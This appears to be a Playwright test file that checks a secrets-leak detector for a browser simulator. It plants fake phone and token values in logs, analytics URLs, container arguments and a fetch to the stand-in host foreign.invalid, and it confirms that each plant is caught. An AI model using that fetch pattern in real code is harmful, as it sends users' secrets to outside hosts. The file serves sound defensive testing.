/*
 * Plants one known secret at a time in a simulator page that holds no module, then expects
 * expectNoSecretsLeaked to reject with a message naming the place. The request watch starts before
 * the page opens, so that no request is missed.
 */
import type { Page } from '@playwright/test';
import { baseUrl, expect, test } from './fixtures';
import { expectNoSecretsLeaked, watchForeignRequests } from './secrets_check';

// The secrets check itself: a secret planted in each place it watches is found,
// raw or percent-encoded once or twice, and a clean journey passes.

const PHONE = '0123456789';
/**
 * Both values must be among those the check gathers from the fixture and simulator, or they would
 * not be found.
 */
const TOKEN = 'sim-app-token-7f3a';
const twice = (s: string) => encodeURIComponent(encodeURIComponent(s));

async function openSimulator(page: Page): Promise<void> {
  // Answered inside the browser, so nothing goes out to the network, yet the request event still
  // fires.
  await page.route('https://foreign.invalid/**', (r) => r.fulfill({ body: 'ok' }));
  await page.goto(`${baseUrl()}/?module=about:blank`);
  await page.waitForFunction(() => typeof window.hostSim === 'object');
}

/**
 * Each entry holds the title's wording, the part of the error message to expect, and a builder of
 * the script that plants the secret.
 */
const PLANTS: Array<[string, string, (secret: string) => string]> = [
  ['the log file', 'log file', (s) => `window.hostSim.sim.logFile.push('signed in with ${s}')`],
  [
    'an analytics URL, encoded twice',
    'analytics URL',
    (s) =>
      `window.hostSim.sim.callLog.push({ seq: 0, channel: 'scheme', method: 'process', name: 'process', args: { url: 'zentovt://eventLog/click?extra=${twice(`{"m":"${s}"}`)}' } })`,
  ],
  [
    'a container argument',
    'container arguments',
    (s) => `window.hostSim.sim.containers.push({ name: 'login', arguments: '${s}' })`,
  ],
  [
    'a request to a foreign origin, encoded once',
    'foreign origin',
    (s) => `fetch('https://foreign.invalid/collect?t=${encodeURIComponent(s)}').then(() => {}, () => {})`,
  ],
];

for (const [place, where, plant] of PLANTS) {
  for (const secret of [PHONE, TOKEN]) {
    test(`finds ${secret} in ${place}`, async ({ page }) => {
      const watch = watchForeignRequests(page, baseUrl());
      await openSimulator(page);
      await page.evaluate(plant(secret));
      // Polled because a planted fetch may be recorded late; the rejection becomes text to search.
      await expect
        .poll(async () =>
          expectNoSecretsLeaked(page, baseUrl(), watch).then(
            () => '',
            (e) => String(e),
          ),
        )
        .toContain(where);
    });
  }
}

test('passes when nothing secret left the module', async ({ page }) => {
  const watch = watchForeignRequests(page, baseUrl());
  await openSimulator(page);
  await page.evaluate(`fetch('https://foreign.invalid/collect?t=harmless').then(() => {}, () => {})`);
  // Without this wait the check could pass before the request was recorded.
  await expect.poll(() => watch.foreign.length).toBe(1);
  await expectNoSecretsLeaked(page, baseUrl(), watch);
});
